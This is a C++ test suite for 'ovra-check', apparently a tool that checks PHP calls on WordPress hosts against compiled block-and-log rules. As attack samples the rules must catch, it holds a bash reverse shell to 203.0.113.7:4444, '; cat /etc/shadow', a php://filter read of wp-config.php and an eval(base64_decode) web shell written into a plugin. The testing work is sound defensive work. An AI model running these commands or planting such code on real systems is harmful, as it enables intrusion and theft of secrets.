// ovra-check through its real binary on the example rules that the real
// make-storage compiled: from the .rules file, from its dump and from an
// installed options directory with per-script rules; what it prints, its exit
// statuses, and its refusal of a bad command line.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "run_tool.h"

namespace fs = std::filesystem;

namespace {

class OvraCheck : public testing::Test {
 protected:
  static void SetUpTestSuite() {
    built_ = new TempDir;
    copy_dir(EXAMPLE_RULES, built_->path());
    ASSERT_EQ(run_tool(built_->path(), {"mkbin"}).status, 0);
    ASSERT_EQ(run_tool(built_->path(), {"mkdump", ".rules", ".rulesdump"}).status, 0);
  }
  static void TearDownTestSuite() {
    delete built_;
    built_ = nullptr;
  }
  static ToolResult check(std::vector<std::string> args) {
    return run_program(OVRA_CHECK_BIN, built_->path(), args);
  }
  static std::string rules() { return built_->file(".rules"); }
  static TempDir* built_;
};
TempDir* OvraCheck::built_ = nullptr;

const char kReverseShell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";

TEST_F(OvraCheck, AMaliciousCallIsBlockedFromTheRulesFileAndFromTheDump) {
  for (const std::vector<std::string>& source :
       {std::vector<std::string>{"--rules", rules()},
        std::vector<std::string>{"--dump", built_->file(".rulesdump")}}) {
    SCOPED_TRACE(source[0]);
    std::vector<std::string> args = source;
    args.insert(args.end(), {"--script", "/var/www/site/index.php", "system", kReverseShell});
    const ToolResult r = check(args);
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_EQ(r.out,
              "detected: 1\n"
              "rule_id: 1001\n"
              "recognizer: 4 Common recognizer\n"
              "action: block\n"
              "block_mode: 1\n"
              "description: Reverse shell through /dev/tcp or /dev/udp\n"
              "subject marked: B\n");
    EXPECT_EQ(r.err, "");
  }
}

TEST_F(OvraCheck, ABenignCallPasses) {
  const ToolResult r = check({"--rules", rules(), "system", "ls -l /var/www"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out,
            "detected: 0\n"
            "rule_id: 0\n"
            "recognizer: 0 (none)\n"
            "action: (none)\n"
            "block_mode: 0\n"
            "description: (none)\n");
  const ToolResult logged = check({"--rules", rules(), "--log", "system", "ls -l /var/www"});
  EXPECT_EQ(logged.status, 0);
  EXPECT_NE(logged.out.find("recognizer: 2 Log recognizer\n"), std::string::npos) << logged.out;
}

TEST_F(OvraCheck, PerScriptRulesOfAnInstalledOptionsDirectory) {
  TempDir options;
  fs::copy_file(rules(), options.file(".rules"));
  write_text(options.file(".ovra-lock"), "");
  fs::create_directory(options.file("phptarvosy.compiled.rules"));
  ASSERT_EQ(run_tool(options.file("phptarvosy.compiled.rules"),
                     {"mksbins", built_->file("rules.yaml")})
                .status,
            0);
  const std::vector<std::string> call = {"--options", options.path(), "system", "id"};
  std::vector<std::string> login = call;
  login.insert(login.begin(), {"--script", "/var/www/site/wp-login.php"});
  const ToolResult r = check(login);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_NE(r.out.find("rule_id: 5001\n"), std::string::npos) << r.out;
  std::vector<std::string> other = call;
  other.insert(other.begin(), {"--script", "/var/www/site/index.php"});
  EXPECT_EQ(check(other).status, 0);

  // A group rule that only logs (any mail leaving the host) does not hide the
  // script's rule that blocks it; elsewhere the mail is only logged.
  const ToolResult xmlrpc = check({"--options", options.path(), "--script", "/var/www/site/xmlrpc.php", "mail",
                                   "someone@example.org"});
  EXPECT_NE(xmlrpc.out.find("rule_id: 5004\n"), std::string::npos) << xmlrpc.out;
  EXPECT_NE(xmlrpc.out.find("action: block\n"), std::string::npos) << xmlrpc.out;
  const ToolResult elsewhere = check({"--options", options.path(), "--script", "/var/www/site/index.php", "mail",
                                      "someone@example.org"});
  EXPECT_NE(elsewhere.out.find("rule_id: 4001\n"), std::string::npos) << elsewhere.out;
  EXPECT_NE(elsewhere.out.find("action: log\n"), std::string::npos) << elsewhere.out;
}

// The example rules judged as a host judges them: an attack and its benign
// control per row. A rule that only logs never hides a later blocking rule,
// and an argument that switches the logger log mode on (php://input,
// php://filter/) never turns a block into a log entry; reading the request
// body, as WordPress does on every REST API and XML-RPC request, stays free.
TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
  struct Case {
    const char* label;
    std::vector<std::string> call;  // FUNCTION SUBJECT and --arg values
    std::string rule_id;
    std::string action;
    bool logger_mode;
  } cases[] = {
      {"the request body read", {"file_get_contents", "php://input"}, "0", "(none)", false},
      {"wp-config.php read through php://filter", {"file_get_contents", "php://filter/convert.base64-encode/resource=wp-config.php"}, "3007", "block", true},
      {"the request body included", {"include", "php://input"}, "3002", "block", true},
      {"a separator then secrets read", {"system", "; cat /etc/shadow"}, "1009", "block", false},
      {"a separator alone", {"system", "; ls"}, "1008", "log", false},
      {"eval written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php eval(base64_decode('eA=='));"}, "2008", "block", false},
      {"plain PHP written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php echo 1;"}, "2006", "log", false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    std::vector<std::string> args = {"--rules", rules(), "--script", "/var/www/site/wp-admin/x.php"};
    // The --arg options first, FUNCTION and SUBJECT last.
    for (size_t i = 2; i + 1 < c.call.size(); i += 2) args.insert(args.end(), {c.call[i], c.call[i + 1]});
    args.insert(args.end(), {"--", c.call[0], c.call[1]});
    const ToolResult r = check(args);
    EXPECT_EQ(r.err, "");
    EXPECT_NE(r.out.find("rule_id: " + c.rule_id + "\n"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("action: " + c.action + "\n"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("logger mode: on") != std::string::npos, c.logger_mode) << r.out;
  }
}

TEST_F(OvraCheck, BadCommandLinesAreRefusedWithAMessageAndTheUsage) {
  struct Case {
    std::vector<std::string> args;
    std::string message;
  } cases[] = {
      {{"--bogus", "system", "x"}, "ovra-check: unknown option '--bogus'\n"},
      {{"--rules", rules(), "system"}, "ovra-check: expected FUNCTION and SUBJECT\n"},
      {{"--rules"}, "ovra-check: option --rules needs a value\n"},
      {{"--min-level", "12x", "system", "x"}, "ovra-check: option --min-level needs a whole number\n"},
      {{"--group-id", "99999999999", "system", "x"}, "ovra-check: option --group-id needs a whole number\n"},
      {{"--rules", rules(), "--dump", rules(), "system", "x"},
       "ovra-check: --rules and --dump exclude each other\n"},
      {{"--rinit"}, "ovra-check: --rinit needs exactly one SCRIPT\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    const ToolResult r = check(c.args);
    EXPECT_EQ(r.status, 64);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err.substr(0, c.message.size()), c.message);
    EXPECT_NE(r.err.find("Usage:\n  ovra-check [options] FUNCTION SUBJECT\n"), std::string::npos);
  }
  const ToolResult help = check({"--help"});
  EXPECT_EQ(help.status, 0);
  EXPECT_EQ(help.out.rfind("Usage:\n", 0), 0u);
}

TEST_F(OvraCheck, RulesThatCannotBeLoadedAreReported) {
  const ToolResult r = check({"--rules", built_->file("missing.rules"), "system", "x"});
  EXPECT_EQ(r.status, 66);
  EXPECT_EQ(r.err, "ovra-check: rules not loaded (status 2)\n");
  write_text(built_->file("damaged.rules"), "not an image");
  EXPECT_EQ(check({"--rules", built_->file("damaged.rules"), "system", "x"}).status, 66);
}

}  // namespace
